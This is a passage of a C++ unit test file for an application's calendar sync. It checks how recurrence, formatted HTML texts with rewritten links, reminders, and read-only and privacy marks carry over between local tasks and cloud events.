    ASSERT_TRUE(CopyTaskToCDEvent(*event, item, context()));
    QString text = item->GetICalText();
    ASSERT_TRUE(text.contains(QLatin1String("RRULE:")));
    TCDEvent *plain = serverEvent(text);
    plain->SetRRule(QString());
    while (plain->GetExceptionCount() > 0)
        plain->DeleteException(0);
    TCDEvent *down = fromServer(*plain);
    ASSERT_TRUE(down->RRule.isEmpty());
    ASSERT_TRUE(CopyCDEventToTask(*down, *event, context()));
    event->Store(false);
    const QStringList left = rows(work);
    EXPECT_EQ(left.size(), 1) << left.join(u'\n').toStdString();
    EXPECT_TRUE(left.value(0).endsWith(QLatin1String("|Planning")));
    TTaskList again(fresh.get(), false);
    again.LoadCalendar(work);
    ASSERT_EQ(again.Count(), 1);
    EXPECT_EQ(again.Get(0)->Repeating(), 0) << "no longer a series";
}

} // namespace

namespace {

// Formatted texts travel in X- lines only when they differ from the plain ones, with their item
// links rewritten by the links list's hooks on both ways.
TEST_F(CloudEventCopy, FormattedTextsTravelWithTheirLinksRewritten)
{
    struct Case
    {
        const char *titleHTML, *textHTML;
        bool titleLine, textLine;
    } cases[] = {
        {"<b>Al</b>pha", "<i>see</i> the notes", true, true},
        {nullptr, "<i>see</i> the notes", false, true},
        {nullptr, nullptr, false, false},
    };
    for (const Case &c : cases) {
        TTaskList list(fresh.get(), false);
        TTask *event = list.AddNew();
        event->SetStartTime(EncodeDate(2030, 4, 1) + 0.5);
        event->SetEndTime(EncodeDate(2030, 4, 1) + 0.6);
        event->SetTitle(QStringLiteral("Alpha"));
        event->SetText(QStringLiteral("see the notes"));
        if (c.titleHTML)
            event->SetTitleHTML(QString::fromUtf8(c.titleHTML));
        if (c.textHTML)
            event->SetTextHTML(QString::fromUtf8(c.textHTML));
        TCloudEventContext ctx = context();
        QStringList files;
        ctx.LinksToNumbers = [&](const QString &FileName, const QString &HTML) {
            files << FileName;
            return QStringLiteral("#") + HTML;
        };
        ctx.NumbersToLinks = [&](const QString &FileName, const QString &HTML) {
            files << FileName;
            return HTML.mid(1);
        };
        TCDEvent *item = server.AddEvent();
        ASSERT_TRUE(CopyTaskToCDEvent(*event, item, ctx));
        EXPECT_EQ(HasCloudItemProperty(*item, QStringLiteral("X-QRVL-TITLEHTML")), c.titleLine)
            << c.titleHTML;
        EXPECT_EQ(HasCloudItemProperty(*item, QStringLiteral("X-QRVL-TEXTHTML")), c.textLine) << c.textHTML;
        if (c.textLine)
            EXPECT_EQ(CloudItemProperty(*item, QStringLiteral("X-QRVL-TEXTHTML")),
                      QStringLiteral("#") + QString::fromUtf8(c.textHTML));
        TTask *copy = list.AddNew();
        ASSERT_TRUE(CopyCDEventToTask(*fromServer(*item), *copy, ctx));
        EXPECT_EQ(copy->Title(), QStringLiteral("Alpha"));
        EXPECT_EQ(copy->SubjectHTML(), event->SubjectHTML());
        EXPECT_EQ(copy->TextHTML(), event->TextHTML());
        for (const QString &file : files)
            EXPECT_EQ(file, item->GetFileName());
        EXPECT_EQ(files.size(), (c.titleLine ? 2 : 0) + (c.textLine ? 2 : 0));
    }
}

} // namespace

namespace {

// A past event coming down keeps its local reminders; a future one takes the alarms.
TEST_F(CloudEventCopy, RemindersComeDownOnlyForEventsAfterToday)
{
    struct Case
    {
        TDateTime start;
        int reminders;
    } cases[] = {{EncodeDate(2029, 11, 20) + 0.5, 2}, {EncodeDate(2029, 12, 2) + 0.5, 1}};
    for (const Case &c : cases) {
        TTaskList list(fresh.get(), false);
        TTask *source = list.AddNew();
        source->SetStartTime(c.start);
        source->SetEndTime(c.start + 1.0 / 24);
        source->Reminders().AddNew()->SetTime(c.start - 10 * Minute);
        TCDEvent *item = server.AddEvent();
        ASSERT_TRUE(CopyTaskToCDEvent(*source, item, context()));
        TTask *local = list.AddNew();
        local->SetStartTime(c.start);
        addReminders(*local, 2);
        ASSERT_TRUE(CopyCDEventToTask(*fromServer(*item), *local, context()));
        ASSERT_EQ(local->Reminders().Count(), c.reminders) << c.start;
        if (c.reminders == 1)
            EXPECT_NEAR(local->Reminders().Get(0)->Time(), c.start - 10 * Minute, 0.5 / 86400);
        else
            EXPECT_NEAR(local->Reminders().Get(1)->Time(), c.start - 10 * Minute, 0.5 / 86400) << "untouched";
    }
}

// The read-only mark comes down last, so the copy that brings it (and the next ones) still
// writes the event; a private event made public on the server becomes public here.
TEST_F(CloudEventCopy, MarksComeDownWithoutLockingOutTheCopy)
{
    const qint32 work = calendar(QStringLiteral("Work"));
    TTaskList list(fresh.get(), false);
    TTask *source = list.AddNew();
    source->SetidCalendar(work);
    source->SetTitle(QStringLiteral("First"));
    source->SetStartTime(EncodeDate(2030, 7, 1) + 0.5);
    source->SetEndTime(EncodeDate(2030, 7, 1) + 0.6);
    source->SetStatusReadOnly(true);
    TCDEvent *item = server.AddEvent();
    ASSERT_TRUE(CopyTaskToCDEvent(*source, item, context()));
    EXPECT_EQ(CloudItemProperty(*item, QStringLiteral("X-QRVL-READONLY")), QStringLiteral("1"));

    TTask *local = list.AddNew();
    local->SetidCalendar(work);
    local->SetStatus(isPrivate);
    ASSERT_TRUE(CopyCDEventToTask(*fromServer(*item), *local, context()));
    EXPECT_EQ(local->Title(), QStringLiteral("First"));
    EXPECT_TRUE(local->StatusReadOnly());
    EXPECT_EQ(local->Status(), isPublic);

    item->SetSummary(QStringLiteral("Second"));
    ASSERT_TRUE(CopyCDEventToTask(*fromServer(*item), *local, context()));
    EXPECT_EQ(local->Title(), QStringLiteral("Second"))
        << "a read-only event still takes the server's change";
}

} // namespace
